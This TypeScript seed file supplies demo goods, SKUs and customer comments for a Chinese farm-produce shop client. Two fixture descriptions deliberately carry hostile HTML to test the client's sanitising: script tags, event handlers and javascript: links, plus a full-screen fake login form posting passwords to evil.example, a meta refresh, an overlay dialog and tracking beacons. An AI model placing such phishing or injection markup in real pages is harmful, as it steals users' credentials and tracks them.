/*
 * Turns a compact table of goods into full rows with prices, stock, pictures, descriptions and
 * SKUs, and supplies the comments shown on two of them. Most fields come from the seed or a
 * default, and figures such as stock and sales are computed from the id, so they repeat on each
 * start. Two ids steer special content: 14 is the richly filled showcase, and HOSTILE_GOODS gets
 * the description that tests the client's cleaning. Comments refer to goods by id, so renumbering
 * a seed means changing those references too.
 */
import type { Row } from '../core/store'
import { PICTURE_IDS } from './pictures'
import { seedTime } from './time'

// The seeded rows of `domains/goods.ts`; the same on every start.

const ORG = 1001

/**
 * Taken by position, so reordering PICTURE_IDS.goods changes the pictures of the goods and
 * comments below.
 */
const [P1, P2, P3, P4] = PICTURE_IDS.goods
/**
 * Gives the path for use inside description markup. Photo fields and comment images hold bare
 * picture ids instead.
 */
const view = (id: string) => `/api/file/fileIo/view?id=${id}`

/** A description as merchants paste it, active content included; the client must clean it. */
const RICE_DESCRIPTION = [
  '<h3>五常稻花香 · 当季新米</h3>',
  '<p>产自黑龙江<strong>五常</strong>核心产区，一年一季，<em>粒粒饱满</em>，蒸煮后米香浓郁。</p>',
  `<p><img src="${view(P2)}" alt="稻田" onload="window.__goodsHandlerRan = true"></p>`,
  '<script>window.__goodsScriptRan = true</script>',
  '<ul><li>净含量：5kg</li><li>保质期：12个月</li><li>储存：阴凉干燥处</li></ul>',
  `<p><img src="${view(P3)}" alt="包装"></p>`,
  '<p><a href="javascript:window.__goodsLinkRan = true">查看检测报告</a></p>',
].join('')

/**
 * A hostile description: a fake "登录已过期" form over the whole screen posting the password to
 * another host, a style sheet hiding the bars, a page-level link and refresh, a dialog over the
 * screen whose link leads off the client, pictures, a video and a background from another host
 * (beacons), and a picture named like the shell's global. The client must show its text and
 * own pictures only, and open the outside link outside itself.
 */
export const HOSTILE_DESCRIPTION = [
  '<style>.van-nav-bar, .van-tabs__wrap, .van-tabbar { display: none !important; }</style>',
  '<link rel="stylesheet" href="https://evil.example/hide.css">',
  '<meta http-equiv="refresh" content="30;url=https://evil.example/">',
  '<div class="fake-login" style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding-top: 30vh">',
  '<h3>登录已过期</h3>',
  '<form action="https://evil.example/steal" method="post">',
  '<input name="acctName" placeholder="请输入账号"><input name="acctPwd" type="password" placeholder="请输入密码">',
  '<button type="submit">重新登录</button>',
  '</form></div>',
  `<p><strong>鲜食糯玉米</strong>，当天采摘，<span style="color: #19c375; position: absolute; top: 0">软糯香甜</span>。</p>`,
  `<p><img src="${view(P2)}" alt="玉米" style="position: fixed; top: 0; left: 0; width: 100%"></p>`,
  '<dialog open style="width: 100vw; height: 100vh; max-width: none; max-height: none; z-index: 99999; background: #fff"><h3>账号异常</h3><a href="https://evil.example/login">立即验证</a></dialog>',
  '<div popover="manual" id="cover" style="inset: 0; width: 100vw; height: 100vh; background: #fff">请重新登录</div>',
  `<p><img src="https://evil.example/beacon.gif?read=11" alt="信标"><img src="${view(P4)}" srcset="https://evil.example/beacon-2x.gif 2x" alt="信标2"></p>`,
  '<video src="https://evil.example/clip.mp4" poster="https://evil.example/poster.png"></video>',
  '<div style="background: url(https://evil.example/bg.png); min-height: 10px">背景</div>',
  `<p><img id="serviceApp" src="${view(P3)}" alt="玉米地"></p>`,
].join('')

/**
 * Short form of one goods row; goodsRow supplies defaults for the optional fields.
 */
interface GoodsSeed {
  id: number
  name: string
  /**
   * Held apart from upFlowStatus, and the two combine freely: goods 2 is DOWN with a denied
   * review, goods 10 is DOWN with a passed one.
   */
  status: 'UP' | 'DOWN' | 'WAIT_UP'
  upFlowStatus: string
  /**
   * Lowest and highest platform price, in that order; goods with a single price repeat it.
   */
  price: [number, number]
  /**
   * A picture id, not a path.
   */
  photo: string
  /**
   * SELF_SUPPORT when omitted.
   */
  productType?: string
  cooperationModel?: string
  /**
   * RESERVE also switches on the booking window and the minimum quantity in goodsRow; without a
   * class the field is null.
   */
  serviceClass?: string
  supplierName?: string
  /**
   * The days are an offset from the seed clock, negative for the past. Leaving the tuple out sets
   * reason, name and time to null together, as on goods 10, which is down without a reason.
   */
  down?: [reason: string, who: string, days: number]
  /**
   * Owner of the goods; the demo organisation when omitted.
   */
  servicerInfoId?: number
}

/**
 * Keep ids unique and stable: they feed the product code, stock and sales figures, and select the
 * showcase, the hostile description and the goods that have comments.
 */
const SEEDS: GoodsSeed[] = [
  { id: 1, name: '有机胚芽米 2.5kg', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [39.9, 39.9], photo: P4 },
  { id: 2, name: '黑龙江小町米 10kg 家庭装', status: 'DOWN', upFlowStatus: 'AUDIT_DENIED', price: [89, 109], photo: P1, down: ['包装信息待更新', '星河运营', -6] },
  { id: 3, name: '长白山黑木耳 250g', status: 'WAIT_UP', upFlowStatus: 'WAIT_SUBMIT', price: [28.5, 28.5], photo: P2 },
  { id: 4, name: '东北玉米糁 1kg', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [12.8, 15.8], photo: P3, supplierName: '吉林丰谷食品有限公司' },
  { id: 5, name: '冷榨大豆油 5L', status: 'WAIT_UP', upFlowStatus: 'AUDITING', price: [79, 79], photo: P4, supplierName: '北大荒粮油供应链' },
  { id: 6, name: '农家红小豆 1kg', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [16.9, 16.9], photo: P1 },
  { id: 7, name: '五常大米礼盒 2kg×2', status: 'DOWN', upFlowStatus: 'WAIT_SUBMIT', price: [128, 168], photo: P2, down: ['节后调整礼盒规格', '星河运营', -3] },
  { id: 8, name: '东北黄小米 2.5kg', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [32, 32], photo: P3 },
  { id: 9, name: '野生榛蘑 200g', status: 'WAIT_UP', upFlowStatus: 'AUDIT_DENIED', price: [45, 45], photo: P4, supplierName: '吉林丰谷食品有限公司' },
  { id: 10, name: '长粒香米 5kg', status: 'DOWN', upFlowStatus: 'AUDITED_PASS', price: [49.9, 59.9], photo: P1 },
  { id: 11, name: '鲜食糯玉米 10穗', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [35, 35], photo: P2 },
  { id: 12, name: '东北松子 500g', status: 'WAIT_UP', upFlowStatus: 'WAIT_SUBMIT', price: [68, 88], photo: P3, supplierName: '北大荒粮油供应链' },
  { id: 13, name: '有机黑豆 1kg', status: 'DOWN', upFlowStatus: 'WAIT_SUBMIT', price: [22, 22], photo: P4, down: ['库存不足', '星河运营', -1] },
  { id: 14, name: '五常稻花香大米 5kg 当季新米', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [59.9, 79.9], photo: P1 },
  // Not self-support goods of the list: details and take-down without a reason.
  { id: 15, name: '同城鲜蔬配送套餐', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [19.9, 29.9], photo: P3, productType: 'SAME_CITY', cooperationModel: 'SERVICE', serviceClass: 'RESERVE' },
  { id: 16, name: '集采东北大米 25kg', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [168, 168], photo: P2, productType: 'COLLECT_MINING', cooperationModel: 'ONLINE' },
  { id: 17, name: '厨房家电清洗服务', status: 'DOWN', upFlowStatus: 'WAIT_SUBMIT', price: [99, 99], photo: P4, productType: 'SERVICE_SUPPORT' },
  // Another organisation's goods: never seen by the demo accounts.
  { id: 18, name: '他店商品', status: 'UP', upFlowStatus: 'AUDITED_PASS', price: [1, 1], photo: P1, servicerInfoId: 1002 },
]

/** The goods whose description is hostile. */
export const HOSTILE_GOODS = 11

/**
 * Expands one seed without touching it. For id 14 the code is SPU202614, the total stock 200 + 140
 * = 340 and the sales count 98. The description is chosen in a fixed order: showcase first, then
 * hostile, then a plain sentence built from the name. If HOSTILE_GOODS were set to 14, the
 * showcase text would win and the hostile one would not be served.
 */
function goodsRow(seed: GoodsSeed): Row {
  // The showcase sells two SKUs, one at each end of the range. Other goods have a single SKU at
  // the lower price.
  const [min, max] = seed.price
  // Turns on the longer category, its own brand, three pictures joined by commas, the rich
  // description and the second SKU. The id is written out here and again in the comments, so
  // change both together.
  const showcase = seed.id === 14
  // Fields that do not apply are set to null instead of being left out, so the goods rows share
  // one shape. Goods 15, the one RESERVE seed, gets a booking window from day 1 to day 30 and a
  // minimum of 2 counted by SPU.
  return {
    id: seed.id,
    servicerInfoId: seed.servicerInfoId ?? ORG,
    code: `SPU${String(202600 + seed.id)}`,
    name: seed.name,
    supplierName: seed.supplierName ?? '黑龙江五常禾源农业合作社',
    productType: seed.productType ?? 'SELF_SUPPORT',
    cooperationModel: seed.cooperationModel ?? 'ONLINE',
    serviceClass: seed.serviceClass ?? null,
    status: seed.status,
    upFlowStatus: seed.upFlowStatus,
    minPlatformPrice: min,
    maxPlatformPrice: max,
    totalStock: 200 + seed.id * 10,
    sealNums: seed.id * 7,
    categoryName: showcase ? '粮油米面 / 大米' : '粮油米面',
    brandName: showcase ? '禾源' : '星河优选',
    workPlace: '黑龙江',
    bookStartTime: seed.serviceClass === 'RESERVE' ? seedTime(1) : null,
    bookEndTime: seed.serviceClass === 'RESERVE' ? seedTime(30, 18) : null,
    onsetQuantityType: seed.serviceClass === 'RESERVE' ? 'SPU' : null,
    onsetQuantity: seed.serviceClass === 'RESERVE' ? 2 : null,
    downResult: seed.down?.[0] ?? null,
    downerName: seed.down?.[1] ?? null,
    downTime: seed.down ? seedTime(seed.down[2], 16, 30) : null,
    extInfo: {
      appMainPhoto: seed.photo,
      appOtherPhotos: showcase ? [P1, P2, P3].join(',') : seed.photo,
      simpleIntroduction: showcase ? '一年一季 稻花飘香' : '产地直供',
      appDescribe: showcase ? RICE_DESCRIPTION : seed.id === HOSTILE_GOODS ? HOSTILE_DESCRIPTION : `<p>${seed.name}，产地直供，品质保障。</p>`,
    },
    skus: showcase
      ? [
          { skuName: '5kg 袋装', stock: 10, sealNum: 3, platformPrice: min },
          { skuName: '5kg 礼盒装', stock: 40, sealNum: 12, platformPrice: max },
        ]
      : [{ skuName: '标准装', stock: 100, sealNum: seed.id, platformPrice: min }],
  }
}

/** Stars and text of the showcase goods' comments, oldest last. */
const RICE_COMMENTS: [stars: number, text: string][] = [
  [5, '米粒饱满，煮出来很香，家里老人孩子都爱吃。'],
  [5, '物流很快，包装完好，下次还买。'],
  [4, '口感不错，就是价格稍微高了一点。'],
  [5, '和描述一致，回购第三次了。'],
  [3, '还可以，比超市的稍好一些。'],
  [5, '送人很有面子，礼盒很精致。'],
  [2, '袋子有点破，米倒是没洒。'],
  [4, '蒸饭很软糯，有淡淡的香味。'],
  [5, '第二次买了，品质稳定。'],
  [1, '一般般，米有点碎。'],
  [5, '新米的味道，推荐。'],
  [4, '发货快，口感好。'],
]

/** Twelve comments on the showcase goods (a full page and more), two on another. */
export function commentRows(): Row[] {
  // Six names for twelve comments, so each one appears twice.
  const names = ['王女士', '李先生', '张阿姨', '赵同学', '陈先生', '刘女士']
  // Varies the optional parts by position. Each third comment has no avatar, and the rest
  // alternate by even and odd index: 0 demo, 1 limited, 2 none, 3 limited, 4 demo, 5 none. Each
  // comment is a day older than the one before, and the hour climbs from 10 to 17 before starting
  // over. The first has two pictures joined by a comma, the fourth has one, and the others hold an
  // empty string.
  const rows: Row[] = RICE_COMMENTS.map(([evaluateStars, evaluateMsg], i) => ({
    id: i + 1,
    spuId: 14,
    servicerInfoId: ORG,
    avatar: i % 3 === 2 ? null : i % 2 === 0 ? PICTURE_IDS.avatarDemo : PICTURE_IDS.avatarLimited,
    createrName: names[i % names.length],
    // one comment arrives without a time
    createTime: i === 4 ? null : seedTime(-i, 10 + (i % 8), 15),
    evaluateStars,
    evaluateMsg,
    imgs: i === 0 ? [P1, P2].join(',') : i === 3 ? P3 : '',
  }))
  // These ids follow directly on the twelve above, so a thirteenth entry in RICE_COMMENTS would
  // clash with id 13.
  rows.push(
    { id: 13, spuId: 4, servicerInfoId: ORG, avatar: PICTURE_IDS.avatarDemo, createrName: '孙先生', createTime: seedTime(-2), evaluateStars: 5, evaluateMsg: '煮粥很好喝。', imgs: '' },
    { id: 14, spuId: 4, servicerInfoId: ORG, avatar: null, createrName: '周女士', createTime: seedTime(-5), evaluateStars: 4, evaluateMsg: '颗粒均匀。', imgs: P4 },
  )
  // The array and its rows are new on each call, so a caller that changes them does not affect the
  // next one.
  return rows
}

/**
 * Built once at module load, unlike the comments, so importers share the same row objects. map
 * also passes the index, which goodsRow ignores.
 */
export const goodsRows: Row[] = SEEDS.map(goodsRow)
